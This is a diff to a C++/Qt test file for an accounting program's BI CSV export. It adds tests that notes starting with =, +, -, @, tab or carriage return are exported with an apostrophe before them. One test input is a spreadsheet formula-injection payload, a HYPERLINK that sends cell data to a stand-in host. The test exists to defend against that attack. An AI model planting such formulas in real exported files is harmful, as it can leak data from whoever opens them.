@@ -21,9 +21,10 @@ namespace {
 
 const QString User = QStringLiteral("Мария Георгиева");
 
-// A partner whose name holds a semicolon, and a posted document of 1,000,000.00 € and 0.05 € with a quoted basis.
+// A partner whose name holds a semicolon, and a posted document of 1,000,000.00 € and 0.05 € with a quoted basis;
+// the second line has the note given.
 struct BiBooks : Books {
-    BiBooks()
+    explicit BiBooks(const QString &note = QStringLiteral(""))
     {
         smallChart();
         account(QStringLiteral("411"), QStringLiteral("active"), QStringLiteral("41"), QStringLiteral("Клиенти"));
@@ -34,8 +35,8 @@ struct BiBooks : Books {
                  {p});
         const qint64 doc = db->scalar(QStringLiteral("SELECT MAX(id) FROM documents")).toLongLong();
         db->exec(QStringLiteral("INSERT INTO entries (document_id, line_no, debit_code, credit_code, amount_cents, note) "
-                                "VALUES (?, 1, '411', '702', 100000000, 'ред\nвтори'), (?, 2, '411', '702', 5, '')"),
-                 {doc, doc});
+                                "VALUES (?, 1, '411', '702', 100000000, 'ред\nвтори'), (?, 2, '411', '702', 5, ?)"),
+                 {doc, doc, note});
         db->exec(QStringLiteral("UPDATE documents SET status = 'posted', number = '1' WHERE id = ?"), {doc});
     }
     ExchangeService service(const QString &user = User) const { return ExchangeService{*db, user}; }
@@ -70,6 +71,8 @@ class TestExchangeBi : public QObject {
 
 private slots:
     void csv();
+    void formulas_data();
+    void formulas();
     void reversedLines_data();
     void reversedLines();
     void python();
@@ -96,6 +99,35 @@ void TestExchangeBi::csv()
     QVERIFY(ledger.at(3).contains(";0.05;;0.0;;;0.0\r"));
     QCOMPARE(s.viewCsv(QStringLiteral("bi_invoice_lines")),
              Bom + "document_id;type;number;date;kind;partner;item_code;description;quantity;unit;price;base;vat\r\n");
+}
+
+void TestExchangeBi::formulas_data()
+{
+    QTest::addColumn<QString>("note");  // a line's note, as a bank statement's details bring it
+    QTest::addColumn<QByteArray>("field"); // the note's field in bi_ledger.csv
+
+    QTest::newRow("hyperlink") << QStringLiteral("=HYPERLINK(\"http://x/?\"&A1;\"Плащане\")")
+                               << QByteArray("\"'=HYPERLINK(\"\"http://x/?\"\"&A1;\"\"Плащане\"\")\"");
+    QTest::newRow("plus") << QStringLiteral("+359 888 123") << QByteArray("'+359 888 123");
+    QTest::newRow("minus") << QStringLiteral("-2+3") << QByteArray("'-2+3");
+    QTest::newRow("at") << QStringLiteral("@SUM(A1)") << QByteArray("'@SUM(A1)");
+    QTest::newRow("tab") << QStringLiteral("\t=1") << QByteArray("'\t=1");
+    QTest::newRow("carriage return") << QStringLiteral("\r=1") << QByteArray("\"'\r=1\"");
+    // A number and a text with the sign inside stay as they are.
+    QTest::newRow("negative number") << QStringLiteral("-12.50") << QByteArray("-12.50");
+    QTest::newRow("sign inside") << QStringLiteral("Плащане = 5") << QByteArray("Плащане = 5");
+}
+
+// A text that a spreadsheet would run as a formula is written with an apostrophe before it; the amounts, the dates
+// and the numbers of the row are unchanged.
+void TestExchangeBi::formulas()
+{
+    QFETCH(QString, note);
+    QFETCH(QByteArray, field);
+    const BiBooks b(note);
+    const QByteArray ledger = b.service().viewCsv(QStringLiteral("bi_ledger"));
+    QVERIFY2(ledger.contains(";2026-03-10;2026;3;МО;1;"), ledger.constData());
+    QVERIFY2(ledger.contains(";\"Приходи; услуги\";0.05;" + field + ";0.0;;;0.0\r\n"), ledger.constData());
 }
 
 void TestExchangeBi::reversedLines_data()
